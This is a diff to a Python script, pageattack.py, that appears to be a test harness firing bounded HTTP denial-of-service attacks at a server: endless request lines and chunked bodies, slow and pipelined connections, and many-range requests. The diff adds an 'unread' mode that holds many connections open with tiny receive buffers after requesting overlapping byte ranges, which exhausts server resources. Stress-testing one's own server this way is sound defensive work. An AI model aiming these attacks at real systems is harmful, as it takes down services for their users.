@@ -5,6 +5,8 @@ bounded in bytes and in time, and prints what it saw as one JSON object on stdou
     pageattack.py line HOST PORT MAX_BYTES SECONDS           # an endless request line
     pageattack.py chunked HOST PORT PATH MAX_BYTES SECONDS   # an endless chunked body on a tap
     pageattack.py ranges HOST PORT PATH COUNT                # one request for COUNT ranges
+    pageattack.py unread HOST PORT PATH COUNT CONNECTIONS SECONDS  # ... on connections that
+                                                             # never read the answer
     pageattack.py pipelined HOST PORT PATH WORD...           # taps in one write
     pageattack.py slow HOST PORT PER_SOURCE SECONDS SOURCE...# connections sending a byte a second
     pageattack.py taps HOST PORT PATH WORD COUNT SOURCE...   # taps from many addresses at once
@@ -158,6 +160,18 @@ def main(argv):
                   f"Range: bytes=0-{',0-' * (count - 1)}\r\n\r\n".encode())
         answer = read_all(s, 10.0)
         result = {"status": status_of(answer), "answer_bytes": len(answer)}
+    elif attack == "unread":
+        path, count, connections, seconds = rest[0], int(rest[1]), int(rest[2]), float(rest[3])
+        request = (f"GET {path} HTTP/1.1\r\nHost: {host}\r\n"
+                   f"Range: bytes=0-{',0-' * (count - 1)}\r\n\r\n").encode()
+        held = []
+        for _ in range(connections):
+            s = connect(host, port)
+            s.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, 4096)
+            s.sendall(request)
+            held.append(s)
+        time.sleep(seconds)
+        result = {"connections": len(held)}
     elif attack == "pipelined":
         path, words = rest[0], rest[1:]
         s = connect(host, port)
@@ -179,7 +193,9 @@ def main(argv):
     elif attack == "taps":
         result = taps(host, port, rest[0], rest[1], int(rest[2]), rest[3:])
     elif attack == "tap":
-        result = {"status": tap(host, port, rest[0], rest[1], float(rest[2]))}
+        start = time.monotonic()
+        status = tap(host, port, rest[0], rest[1], float(rest[2]))
+        result = {"status": status, "seconds": time.monotonic() - start}
     else:
         raise SystemExit(f"unknown attack {attack}")
     print(json.dumps(result), flush=True)
